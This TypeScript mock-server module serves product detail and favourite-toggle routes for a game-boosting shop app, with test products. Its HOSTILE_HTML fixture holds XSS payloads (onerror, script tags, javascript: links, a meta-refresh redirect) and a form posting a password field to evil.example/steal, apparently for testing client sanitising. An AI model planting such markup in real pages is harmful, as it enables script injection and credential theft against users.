// Products of the purchase road: the product detail (anyone may read it; a signed-in
// caller also sees whether it is a favourite) and the favourite switch of the caller.
// Fixtures: an ordinary product with regions, specifications, add-ons and notes carrying
// hostile HTML, a lottery product, a fission product, one fission product without a share
// link, one without regions and one whose detail is empty; besides, every product a club
// home lists reads as an ordinary product with hostile notes and a pre-order notice. No
// test controls.
import { bearer, biz, body, fail, ok, signedIn, text } from '../request.js'
import type { StandinApp, StandinRequest } from '../types.js'
import { actorOf } from './account.js'
import { findHomeProduct, pictureUrl, registerClub } from './club.js'

export const PRODUCT_IDS = Object.freeze({
  ordinary: '9001',
  lottery: '9002',
  fission: '9003',
  noRegions: '9004',
  empty: '9005',
  fissionNoLink: '9006',
})

/** The game whose account fields the ordinary product asks for (see gameAccounts.ts). */
export const ORDINARY_GAME_ID = '101'

// Club HTML as a careless or hostile back office may write it.
export const HOSTILE_HTML = Object.freeze({
  detail:
    '<p style="color: #c53030; position: fixed">星耀到王者，<b>全程直播</b></p>' +
    '<img src="x" onerror="window.__tq_hit=1"><script>window.__tq_hit=2</script>' +
    '<a href="javascript:window.__tq_hit=3">点此领取</a><a href="https://www.example.com/rule">规则</a>',
  goodsDetail: '<p>资深打手，<span style="font-weight: bold; background: url(//evil.example/x)">不满意包退</span></p>',
  orderNotice:
    '<p>下单前请确认账号可登录</p><iframe src="https://evil.example/"></iframe>' +
    '<form action="https://evil.example/steal"><input name="pw"><button>提交</button></form>',
  preOrderPopupDesc:
    '<p>请勿私下交易</p><svg><a xlink:href="javascript:window.__tq_hit=4"><text>x</text></a></svg>' +
    '<meta http-equiv="refresh" content="0;url=https://evil.example"><a href="//evil.example/share">共享</a>',
  derivedService: '<p>可加购<em>指定英雄</em></p>',
})

type Product = Record<string, unknown> & { id: string }

interface ProductsState {
  /** userId → ids of the products that user keeps as favourites. */
  favourites: Map<string, Set<string>>
}

const KEY = 'products'

function seed(): ProductsState {
  return { favourites: new Map() }
}

function pictures(req: StandinRequest, label: string, count: number): string[] {
  return Array.from({ length: count }, (_, i) => pictureUrl(req, `${label}${i + 1}`, '#2f855a'))
}

function products(req: StandinRequest): Product[] {
  const [a, b, c] = pictures(req, '上分', 3)
  return [
    {
      id: PRODUCT_IDS.ordinary,
      productType: 1,
      title: '王者荣耀 星耀上王者',
      gameId: ORDINARY_GAME_ID,
      gameName: '王者荣耀',
      categoryName: '上分',
      price: 88,
      originalPrice: '128.00',
      salesCount: 326,
      responseTime: '5分钟内接单',
      // a text with a trailing comma, as the back office stores it
      thumbnails: `${a}, ${b},`,
      imageGallery: JSON.stringify([b, c]),
      keyFeature: '',
      shortDescription: '<p>金牌打手 <b>极速</b> 上分</p>',
      regions: [
        { id: '11', name: '微信区' },
        { id: '12', name: 'QQ区' },
      ],
      productSpecification: JSON.stringify(['星耀→王者', '王者→荣耀']),
      valueAddedServices: [
        { serviceId: 's1', serviceName: '指定英雄', price: 10, description: '指定常用英雄' },
        { id: 's2', name: '加急', amount: '5.5' },
      ],
      collected: false,
      ...HOSTILE_HTML,
    },
    {
      id: PRODUCT_IDS.lottery,
      productType: 2,
      title: '幸运抽奖 陪玩一小时',
      gameId: '102',
      price: '9.90',
      salesCount: 12,
      coverImage: pictureUrl(req, '抽奖', '#b7791f'),
      thumbnails: [pictureUrl(req, '抽奖', '#b7791f')],
      keyFeature: '每单必中',
      regions: [{ id: '21', name: '安卓' }],
      lotteryConfig: JSON.stringify({
        prizes: [
          { name: ' 免单券 ', imgUrl: pictureUrl(req, '免单', '#b7791f'), count: 1 },
          { name: '陪玩券', imageUrl: pictureUrl(req, '陪玩', '#b7791f'), count: 'x' },
          { name: '', imgUrl: '', count: 3 },
        ],
      }),
      orderNotice: '<p>抽奖结果以系统为准</p>',
    },
    {
      id: PRODUCT_IDS.fission,
      productType: 3,
      title: '邀请好友 免费上分',
      gameId: ORDINARY_GAME_ID,
      price: 0,
      salesCount: 0,
      imageUrl: pictureUrl(req, '邀请', '#2b6cb0'),
      thumbnails: JSON.stringify([pictureUrl(req, '邀请', '#2b6cb0')]),
      keyFeature: '邀请三位好友即可免费获得',
      shareLink: '  https://www.example.com/share/9003  ',
      completedProgress: '37.5',
      regions: [{ id: '11', name: '微信区' }],
    },
    {
      id: PRODUCT_IDS.fissionNoLink,
      productType: 3,
      title: '邀请好友 送陪玩',
      gameId: ORDINARY_GAME_ID,
      price: '0.00',
      thumbnails: [pictureUrl(req, '送陪玩', '#2b6cb0')],
      shareLink: '   ',
      completedProgress: 150,
    },
    {
      id: PRODUCT_IDS.noRegions,
      productType: 1,
      title: '无区服的陪聊',
      gameId: '103',
      price: '19.00',
      thumbnails: 12,
      preOrderPopupDesc: '&nbsp;&nbsp;',
    },
  ]
}

/** A link of the pre-order notice of the club-home products that the client must open outside. */
export const HOME_NOTICE_LINK = 'https://www.example.com/notice-rule'

/** A club-home product as its detail reads: the list's fields, two pictures and hostile notes. */
function homeProductDetail(req: StandinRequest, home: NonNullable<ReturnType<typeof findHomeProduct>>): Product {
  const detail = pictureUrl(req, `${home.title} 细节`, '#276749')
  return {
    ...home,
    productType: 1,
    gameId: home.id.split('-')[2],
    thumbnails: home.imageUrl ? [home.imageUrl, detail] : [],
    originalPrice: '',
    responseTime: '10分钟内接单',
    regions: [{ id: '11', name: '微信区' }],
    ...HOSTILE_HTML,
    preOrderPopupDesc: `${HOSTILE_HTML.preOrderPopupDesc}<p>详见<a href="${HOME_NOTICE_LINK}">下单规则</a></p>`,
  }
}

/** A fixture product, or a product some club home lists; `app` is needed for the latter. */
export function findProduct(req: StandinRequest, id: string, app?: StandinApp): Product | undefined {
  const fixture = products(req).find((p) => p.id === id)
  if (fixture || !app) return fixture
  const home = findHomeProduct(app, req, id)
  return home ? homeProductDetail(req, home) : undefined
}

export function registerProducts(app: StandinApp): void {
  app.use(registerClub)
  const state = () => app.domainState<ProductsState>(KEY, seed)
  const isFavourite = (userId: string, id: string) => state().favourites.get(userId)?.has(id) === true

  app.route('POST', biz('kr-pms', 'products/detail'), (req) => {
    const id = text(body(req).id)
    if (!id) return fail('A0400', '商品id不能为空')
    if (id === PRODUCT_IDS.empty) return ok(null)
    const product = findProduct(req, id, app)
    if (!product) return fail('A0404', '商品不存在或已下架')
    const actor = actorOf(app, bearer(req))
    return ok(actor ? { ...product, collected: isFavourite(actor.userId, id) } : product)
  })

  app.route(
    'POST',
    biz('kr-user', 'user/collection/toggle'),
    signedIn(
      (token) => actorOf(app, token),
      (req, actor) => {
        const b = body(req)
        const id = text(b.businessId)
        if (!id || text(b.collectionType) !== 'PRODUCT') return fail('A0400', '收藏参数错误')
        if (!findProduct(req, id, app)) return fail('A0404', '商品不存在或已下架')
        const mine = state().favourites.get(actor.userId) ?? new Set<string>()
        state().favourites.set(actor.userId, mine)
        if (mine.has(id)) mine.delete(id)
        else mine.add(id)
        return ok(mine.has(id))
      },
    ),
  )
}
